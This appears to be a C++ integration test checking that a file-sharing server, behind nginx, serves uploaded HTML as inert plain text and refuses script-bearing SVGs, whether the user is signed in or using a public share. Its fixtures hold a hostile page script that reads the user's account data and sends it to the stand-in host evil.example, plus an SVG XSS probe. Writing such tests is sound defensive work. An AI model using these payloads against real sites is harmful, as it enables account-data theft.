// Uploaded pages and SVG drawings previewed through the real front proxy: a library file declared "text/html" and
// an ".svg" carrying a script, each uploaded through the chunk channel (nginx stores the chunks, the server scans
// them with a private clamd), then previewed signed in and through a public share. No answer carries an active
// type: the page is shown as plain text, the drawing is not previewable (even under an identifier issued for it),
// and every answer of the resource routes is sandboxed and unsniffable.
#include "auth/vyrn_credential.h"
#include "support/clamd_fixture.h"
#include "support/nginx_process.h"
#include "support/org_support.h"
#include "support/server_process.h"
#include "support/temp_config.h"
#include "support/test_sql.h"
#include "unit/http/http_test_client.h"
#include "integration/server_api.h"

#include <gtest/gtest.h>

#include <QCryptographicHash>
#include <QDateTime>
#include <QDeadlineTimer>
#include <QJsonDocument>
#include <QJsonObject>
#include <QThread>
#include <QUuid>

#include <string>
#include <tuple>

namespace preview_active_content_test {

namespace
{

using zulvas_test::NginxProcess;
using zulvas_test::ServerProcess;
using zulvas_test::TestSql;

using server_api::kChunkSize;
using server_api::kSessions;
// The signed-in half of a route pair; kPublicOpen is the other. openSettled() picks one by its
// signedIn flag and then polls the status route of the same side, so the two halves are never
// mixed within one preview.
const std::string kOpen = "/api/v2/file-access/preview/open";
using server_api::kStatus;
using server_api::kResource;
const std::string kPublicOpen = "/api/public/v2/file-access/preview/open";
using server_api::kPublicStatus;
using server_api::kPublicResource;
// Compared as one whole string, so reordering the directives or changing the spacing on the server
// fails the tests. A bare "sandbox" grants no scripts, forms or same-origin access; images from
// the site itself or data: URLs and inline styles are what remains allowed.
const std::string kPolicy = "sandbox; default-src 'none'; img-src 'self' data:; style-src 'unsafe-inline'";

// Run in the site's own origin, this script could read the signed-in user's data. The test
// compares the served body with these bytes exactly, final newline included, so the content must
// arrive unchanged and only the headers keep it inert.
const QByteArray kPage = "<!doctype html><html><body><script>fetch('/api/v2/me').then(r => r.text())"
                         ".then(t => new Image().src = 'https://evil.example/?' + t)</script></body></html>\n";
// The literal "<script>" matters: the drawing test searches the refusals for that exact text. Were
// the tag given an attribute here, the search could no longer notice leaked drawing bytes.
const QByteArray kDrawing = "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"10\" height=\"10\">"
                            "<script>alert(document.domain)</script><rect width=\"10\" height=\"10\"/></svg>\n";

// Types under which a browser would run what the uploader wrote.
bool isActiveType(const std::string& contentType)
{
    // Only the part before the first ';' counts, trimmed and in lower case: "Text/HTML;
    // charset=utf-8" becomes "text/html" and is matched below.
    const QString type = QString::fromStdString(contentType).section(QLatin1Char(';'), 0, 0).trimmed().toLower();
    // A missing type counts as active because a browser may then guess one from the content. The
    // substring tests widen the net: "xml" also catches application/xhtml+xml, and "script"
    // catches text/javascript.
    return type.isEmpty() || type == QLatin1String("text/html") || type == QLatin1String("image/svg+xml") ||
           type.contains(QLatin1String("xml")) || type.contains(QLatin1String("script"));
}

// Both tests share one proxy, server, scanner and pair of uploaded files, held in static members.
// Suite setup records its first problem as text in failure_, and SetUp() turns that text into a
// failure of each test.
class PreviewActiveContent : public ::testing::Test
{
  protected:
    // The order is a chain: the scanner's socket path goes into the configuration, initializing
    // that yields the database to seed, the server starts on the seeded database, nginx is pointed
    // at the server, and the uploads need all of them. A failed step leaves its reason in failure_
    // and returns, so nothing after it runs.
    static void SetUpTestSuite()
    {
        httptest::ensureQtApp();
        // Every object is created before the first early return, because SetUp() dereferences
        // failure_ however far the suite setup got.
        failure_ = new std::string;
        state_ = new State;
        clamd_ = new zulvas_test::ClamdDaemon;
        server_ = new ServerProcess;
        nginx_ = new NginxProcess;
        if (zulvas_test::nginxBinary().isEmpty()) {
            *failure_ = "nginx is not installed";
            return;
        }
        if (!clamd_->start()) {
            *failure_ = "clamd did not start: " + clamd_->failure().toStdString();
            return;
        }
        const zulvas_test::InitializedConfig init = zulvas_test::initializeMinimalConfig(*server_, [](QJsonObject& c) {
            // The server gets the same chunk size by which upload() cuts the content, so the slice
            // starting at i * kChunkSize is the chunk the server expects under index i.
            zulvas_test::setConfigValue(c, QStringLiteral("transfer.chunkSize"), kChunkSize);
            zulvas_test::setConfigValue(c, QStringLiteral("antivirus.socketPath"), clamd_->socketPath());
            // The finalize run encrypts the file, as a deployment does; previews then read a decrypted copy.
            const QString work = server_->workDir();
            zulvas_test::setConfigValue(c, QStringLiteral("crypto.enabled"), true);
            zulvas_test::setConfigValue(c, QStringLiteral("crypto.bulkProvider"), QStringLiteral("openssl"));
            zulvas_test::setConfigValue(c, QStringLiteral("crypto.masterKeyPath"),
                                        work + QStringLiteral("/keys/m.json"));
            zulvas_test::setConfigValue(c, QStringLiteral("storage.controlStatePath"),
                                        work + QStringLiteral("/state/control.json"));
        });
        if (!init.failure.empty()) {
            *failure_ = init.failure;
            return;
        }
        // Stored before seeding because the later helpers read everything from state_: scalar()
        // the database path, upload() the corporation id, signedId() the pepper.
        state_->dbPath = init.dbPath;
        state_->corpId = init.corpId;
        // Kept because signedId() uses it as the HMAC key; an identifier signed with another key
        // would be refused for its signature and would show nothing about the file type.
        state_->pepper = init.sessionPepper;
        {
            // The inner block ends this connection's life before the server is started on the same
            // database.
            TestSql conn(state_->dbPath);
            zulvas_test::OrgSeeder seed(conn.db(), init.sessionPepper);
            state_->tenant = seed.tenant(init.corpId);
            const qint64 alice = seed.user(state_->tenant, init.corpId, QStringLiteral("alice"));
            state_->token = seed.tenantSession(alice, state_->tenant, init.corpId);
            // The seeder gathers errors, so one check after the last call covers the tenant, the
            // user and the session alike.
            if (!seed.error().isEmpty()) {
                *failure_ = "seeding failed: " + seed.error().toStdString();
                return;
            }
        }
        if (!zulvas_test::startListening(*server_, init.configPath, failure_))
            return;
        // nginx forwards to the server's port but works on the same data root, which is how a
        // chunk stored by the one can be found by the other.
        zulvas_test::FrontProxySite site;
        site.listenPort = nginx_->port();
        site.serverPort = server_->port();
        site.dataRoot = server_->dataRoot();
        QString err;
        if (!nginx_->start(zulvas_test::zulvasFrontProxySite(site), &err)) {
            *failure_ = "nginx did not start: " + err.toStdString();
            return;
        }
        // An empty id means upload() has already written the reason to failure_, so returning
        // without a message loses nothing.
        state_->pageId = upload("report.html", "text/html", kPage);
        if (state_->pageId.isEmpty())
            return;
        // The empty type makes upload() leave "mimeType" out, so the server has to classify the
        // drawing with no declaration from the client.
        state_->drawingId = upload("drawing.svg", "", kDrawing);
        if (state_->drawingId.isEmpty())
            return;
        state_->pagePolicy = share(state_->pageId);
        state_->drawingPolicy = share(state_->drawingId);
    }
    static void TearDownTestSuite()
    {
        // Taken down from the front backwards: the proxy goes before the server it forwards to,
        // and the server before the scanner it calls.
        delete nginx_;
        delete server_;
        delete clamd_;
        delete failure_;
        delete state_;
    }
    void SetUp() override
    {
        // A fatal failure in SetUp() keeps the test body from running, so no test works with ids
        // that suite setup never filled in.
        ASSERT_TRUE(failure_->empty()) << *failure_;
    }

    // Sends one raw request on a fresh connection. Each line in headers must end with CRLF, since
    // Content-Length is appended right behind it. A failed connect, send or read gives a default
    // Response rather than an error, so callers have to check the status.
    static httptest::Response viaProxy(const std::string& method, const std::string& target, const std::string& headers,
                                       const QByteArray& body = {})
    {
        httptest::Client c;
        const std::string head = method + " " + target + " HTTP/1.1\r\nHost: front\r\nConnection: close\r\n" + headers +
                                 "Content-Length: " + std::to_string(body.size()) + "\r\n\r\n";
        if (!c.connect("127.0.0.1", nginx_->port()) || !c.send(head + body.toStdString()))
            return {};
        // An answer to HEAD may announce a Content-Length with no body behind it; the flag tells
        // the reader which kind of answer to expect.
        const auto r = c.read(method == "HEAD");
        return r ? *r : httptest::Response{};
    }
    static std::string bearer()
    {
        return "Authorization: Bearer " + state_->token.toStdString() + "\r\n";
    }
    static QJsonObject post(const std::string& target, const QJsonObject& body, bool signedIn, int* status)
    {
        const httptest::Response r =
            viaProxy("POST", target, (signedIn ? bearer() : std::string()) + "Content-Type: application/json\r\n",
                     QJsonDocument(body).toJson(QJsonDocument::Compact));
        *status = r.status;
        // A reply that is not JSON parses to a null document and so to an empty object. Lookups
        // such as value("data") then give empty values, and *status is what tells a refusal from
        // an empty reply.
        return QJsonDocument::fromJson(QByteArray::fromStdString(r.body)).object();
    }
    // The open reply once the preview left "processing" (the decrypted copy is being written), polled through the
    // status route of the same kind; empty with *status set when a call was refused.
    static QJsonObject openSettled(bool signedIn, const QJsonObject& body, int* status)
    {
        QJsonObject data = post(signedIn ? kOpen : kPublicOpen, body, signedIn, status).value("data").toObject();
        // Polling stops after 60 seconds with the last data still saying "processing", so a stuck
        // preview shows up in the caller's check of "state".
        QDeadlineTimer deadline(60000);
        while (*status == 200 && data.value("state").toString() == QLatin1String("processing") &&
               !deadline.hasExpired()) {
            QThread::msleep(50);
            // Each poll sends the previewId of the reply before it, not that of the first open, so
            // the status route has to repeat the identifier in its own replies.
            data = post(signedIn ? kStatus : kPublicStatus, QJsonObject{{"previewId", data.value("previewId")}},
                        signedIn, status)
                       .value("data")
                       .toObject();
        }
        return data;
    }
    static QVariant scalar(const QString& sql, const QVariantList& values = {})
    {
        // Each call opens its own connection, so the polling in upload() holds nothing open
        // between two reads while the server writes.
        TestSql conn(state_->dbPath);
        return conn.exec(sql, values);
    }

    // A library file uploaded chunk by chunk through the front proxy; its id once the row is "ready", else empty.
    static QString upload(const QString& name, const QString& declaredType, const QByteArray& content)
    {
        QJsonObject body{{"name", name},
                         {"size", qint64(content.size())},
                         {"sha256", QString::fromLatin1(
                                        QCryptographicHash::hash(content, QCryptographicHash::Sha256).toHex())}};
        if (!declaredType.isEmpty())
            body.insert("mimeType", declaredType);
        int status = 0;
        const QJsonObject reply = post(kSessions + "create-library-upload-session", body, true, &status);
        // The message carries the last 2000 characters of the nginx log as well as the reply,
        // because the refusal can come from the proxy as well as from the server.
        if (status != 200) {
            *failure_ = "upload session refused for " + name.toStdString() + ": " + std::to_string(status) + " " +
                        QJsonDocument(reply).toJson(QJsonDocument::Compact).toStdString() +
                        nginx_->errorLog().right(2000).toStdString();
            return QString();
        }
        const QJsonObject created = reply.value("data").toObject();
        const QString taskId = created.value("taskId").toString();
        const QString fileId = created.value("fileId").toString();
        // The server decides the number of chunks. If the field is missing, toInt() gives 0, no
        // chunk is sent, and the trouble only surfaces in the status wait below.
        const int chunks = created.value("chunkCnt").toInt();
        for (int i = 0; i < chunks; ++i) {
            // The index is padded to six digits, so chunk 3 is addressed as "000003". It goes in
            // through an arg() of its own because only that form takes a width, base and fill
            // character.
            const std::string path = QStringLiteral("/file-channel/v1/task-upload/%1/%2/%3/chunk/%4")
                                         .arg(state_->corpId, taskId, fileId)
                                         .arg(i, 6, 10, QLatin1Char('0'))
                                         .toStdString();
            // mid() stops at the end of the content: the last chunk is just the remainder, and a
            // file shorter than one chunk is sent whole as chunk 0.
            const httptest::Response put = viaProxy("PUT", path, bearer(), content.mid(i * kChunkSize, kChunkSize));
            if (put.status < 200 || put.status >= 300) {
                *failure_ = "chunk refused: " + std::to_string(put.status) + " " + put.body;
                return QString();
            }
            // Acknowledged only after its PUT succeeded, and before the next chunk is sent, so the
            // server is never told of a chunk that was refused.
            post(kSessions + "acknowledge-library-upload",
                 QJsonObject{{"taskId", taskId}, {"fileId", fileId}, {"chunkIdx", i}}, true, &status);
            if (status != 200) {
                *failure_ = "chunk acknowledgement refused for " + name.toStdString();
                return QString();
            }
        }
        QDeadlineTimer deadline(60000);
        QString settled;
        while (!deadline.hasExpired()) {
            settled = scalar(QStringLiteral("SELECT status FROM file_library WHERE file_id=?"), {fileId}).toString();
            // Anything but the two running states ends the wait, including the empty string read
            // when the row does not exist; only "ready" counts as success afterwards.
            if (settled != QLatin1String("uploading") && settled != QLatin1String("processing"))
                break;
            QThread::msleep(20);
        }
        // Stopping the server is how its error output is obtained, so it is gone after this
        // branch. That is harmless to the caller, which gives up on the empty id returned below.
        if (settled != QLatin1String("ready"))
            *failure_ =
                name.toStdString() + " ended " + settled.toStdString() + ": " + server_->stop().err.toStdString();
        return settled == QLatin1String("ready") ? fileId : QString();
    }
    // A public preview-only share of one library file, with no extract code.
    static QString share(const QString& fileId)
    {
        // Derived from the file id, so a file can have one such share; calling this twice for the
        // same file would produce the same policy id again.
        const QString policyId = QStringLiteral("P-") + fileId;
        const qint64 now = QDateTime::currentSecsSinceEpoch();
        scalar(QStringLiteral("INSERT INTO file_outbound_policy(corp_id, tenant_id, policy_id, task_id, file_id, "
                              "permission_mode, created_at, updated_at) VALUES(?, ?, ?, '__library__', ?, "
                              "'previewOnly', ?, ?)"),
               {state_->corpId, state_->tenant, policyId, fileId, now, now});
        return policyId;
    }
    // A valid identifier for a payload, as the server signs them: what a client holds when the file was issued one
    // before (or by a server that still issued them for such files).
    static std::string signedId(const QJsonObject& payload)
    {
        // Serialized once, and the same bytes are both encoded and signed. The HMAC covers the raw
        // JSON, not its base64 text, and the result has the form payload.signature.
        const QByteArray bytes = QJsonDocument(payload).toJson(QJsonDocument::Compact);
        // The identifier becomes part of a URL path, so it needs the URL alphabet without padding:
        // the bytes FB FF give "-_8", where plain base64 would give "+/8=".
        const auto b64 = [](const QByteArray& b) {
            return b.toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals).toStdString();
        };
        return b64(bytes) + "." + b64(hmacSha256(state_->pepper, bytes));
    }
    // The fields for a signed-in preview; the drawing test adds the share's fields for the public
    // one. QJsonObject keeps its keys sorted, so adding them later does not affect how the payload
    // is serialized.
    static QJsonObject libraryPayload(const QString& fileId)
    {
        return QJsonObject{{"corpId", state_->corpId},
                           {"fileId", fileId},
                           {"iat", QDateTime::currentSecsSinceEpoch()},
                           {"nonce", QUuid::createUuid().toString(QUuid::WithoutBraces)},
                           {"sourceType", "library"}};
    }
    // "nosniff" makes the declared type binding, without which a browser might still treat
    // text/plain as a page; the policy covers the case where the answer is rendered after all.
    // Both checks are non-fatal, so one run reports both headers.
    static void expectSandboxed(const httptest::Response& r, const std::string& what)
    {
        EXPECT_EQ(r.header("X-Content-Type-Options"), "nosniff") << what;
        EXPECT_EQ(r.header("Content-Security-Policy"), kPolicy) << what;
    }

    struct State {
        QString dbPath;
        QString corpId;
        QString token;
        QByteArray pepper;
        qint64 tenant = 0;
        QString pageId;
        QString drawingId;
        QString pagePolicy;
        QString drawingPolicy;
    };
    static inline std::string* failure_ = nullptr;
    static inline State* state_ = nullptr;
    static inline zulvas_test::ClamdDaemon* clamd_ = nullptr;
    static inline ServerProcess* server_ = nullptr;
    static inline NginxProcess* nginx_ = nullptr;
};

TEST_F(PreviewActiveContent, ADeclaredHtmlPageIsShownAsPlainTextSignedInAndShared)
{
    int status = 0;
    const QJsonObject opened =
        openSettled(true, QJsonObject{{"sourceType", "library"}, {"fileId", state_->pageId}}, &status);
    ASSERT_EQ(status, 200) << QJsonDocument(opened).toJson().toStdString();
    EXPECT_EQ(opened.value("state").toString(), "ready");
    EXPECT_EQ(opened.value("viewerType").toString(), "text");
    // The declared type stays what the file is listed as.
    EXPECT_EQ(opened.value("mimeType").toString(), "text/html");
    const std::string resourceUrl = opened.value("resourceUrl").toString().toStdString();
    ASSERT_EQ(resourceUrl.rfind(kResource, 0), 0u) << resourceUrl;

    const QJsonObject shared =
        openSettled(false, QJsonObject{{"policyId", state_->pagePolicy}, {"fileId", state_->pageId}}, &status);
    ASSERT_EQ(status, 200) << QJsonDocument(shared).toJson().toStdString();
    EXPECT_EQ(shared.value("state").toString(), "ready");
    const std::string publicUrl = shared.value("resourceUrl").toString().toStdString();
    ASSERT_EQ(publicUrl.rfind(kPublicResource, 0), 0u) << publicUrl;

    for (const auto& [what, url, headers] : {std::tuple{"signed in", resourceUrl, bearer()},
                                             std::tuple{"shared", publicUrl, std::string()}}) {
        for (const char* method : {"GET", "HEAD"}) {
            const httptest::Response r = viaProxy(method, url, headers);
            const std::string label = std::string(what) + " " + method;
            ASSERT_EQ(r.status, 200) << label << ": " << r.body;
            EXPECT_EQ(r.header("Content-Type"), "text/plain; charset=utf-8") << label;
            EXPECT_FALSE(isActiveType(r.header("Content-Type"))) << label;
            expectSandboxed(r, label);
            if (std::string(method) == "GET") {
                EXPECT_TRUE(QByteArray::fromStdString(r.body) == kPage) << label << ": " << r.body;
            }
        }
    }
}

TEST_F(PreviewActiveContent, AnSvgWithAScriptIsNeverServedSignedInOrShared)
{
    int status = 0;
    const QJsonObject opened =
        openSettled(true, QJsonObject{{"sourceType", "library"}, {"fileId", state_->drawingId}}, &status);
    // The open call itself succeeds; that the drawing cannot be previewed is told by "state" and
    // "reason" inside a 200 reply.
    ASSERT_EQ(status, 200) << QJsonDocument(opened).toJson().toStdString();
    EXPECT_EQ(opened.value("state").toString(), "unavailable");
    EXPECT_EQ(opened.value("reason").toString(), "unsupported_preview");
    EXPECT_FALSE(opened.contains("resourceUrl"));

    const QJsonObject shared =
        openSettled(false, QJsonObject{{"policyId", state_->drawingPolicy}, {"fileId", state_->drawingId}}, &status);
    ASSERT_EQ(status, 200) << QJsonDocument(shared).toJson().toStdString();
    EXPECT_EQ(shared.value("state").toString(), "unavailable");
    EXPECT_EQ(shared.value("reason").toString(), "unsupported_preview");
    EXPECT_FALSE(shared.contains("resourceUrl"));
    // The public open hands out a grant even though the preview is unavailable. The check is fatal
    // because the public identifier below is built on that grant.
    const QString grantId = shared.value("grantId").toString();
    ASSERT_FALSE(grantId.isEmpty()) << QJsonDocument(shared).toJson().toStdString();

    // Valid identifiers for the drawing, signed in and under the share's grant: the bytes still do not go out.
    QJsonObject publicPayload = libraryPayload(state_->drawingId);
    publicPayload.insert("grantId", grantId);
    publicPayload.insert("policyId", state_->drawingPolicy);
    publicPayload.insert("public", true);
    // Skips the open step, which gives no URL for the drawing, and so shows that the resource
    // route checks the file type itself. The answer must be a 409 naming the reason, not a
    // complaint about the identifier.
    const httptest::Response signedIn =
        viaProxy("GET", kResource + signedId(libraryPayload(state_->drawingId)), bearer());
    EXPECT_EQ(signedIn.status, 409) << signedIn.body;
    EXPECT_EQ(signedIn.header("Content-Type").rfind("application/json", 0), 0u) << signedIn.header("Content-Type");
    EXPECT_EQ(QJsonDocument::fromJson(QByteArray::fromStdString(signedIn.body)).object().value("err").toString(),
              "unsupported_preview")
        << signedIn.body;
    expectSandboxed(signedIn, "signed in");
    const httptest::Response pub = viaProxy("GET", kPublicResource + signedId(publicPayload), "");
    EXPECT_EQ(pub.status, 409) << pub.body;
    // The share's refusal page, not the drawing.
    EXPECT_EQ(pub.header("Content-Type"), "text/html; charset=utf-8");
    // This answer is legitimately text/html, so isActiveType() is not applied to it; the page is
    // recognized by its own markup and message, and must carry the same sandbox headers.
    EXPECT_NE(pub.body.find("<html lang=\"zh-CN\">"), std::string::npos) << pub.body;
    EXPECT_NE(pub.body.find("该文件类型暂不支持在线预览"), std::string::npos) << pub.body;
    expectSandboxed(pub, "shared");
    for (const httptest::Response* r : {&signedIn, &pub})
        EXPECT_EQ(r->body.find("<script>"), std::string::npos) << r->body;
}

}  // namespace

}  // namespace preview_active_content_test
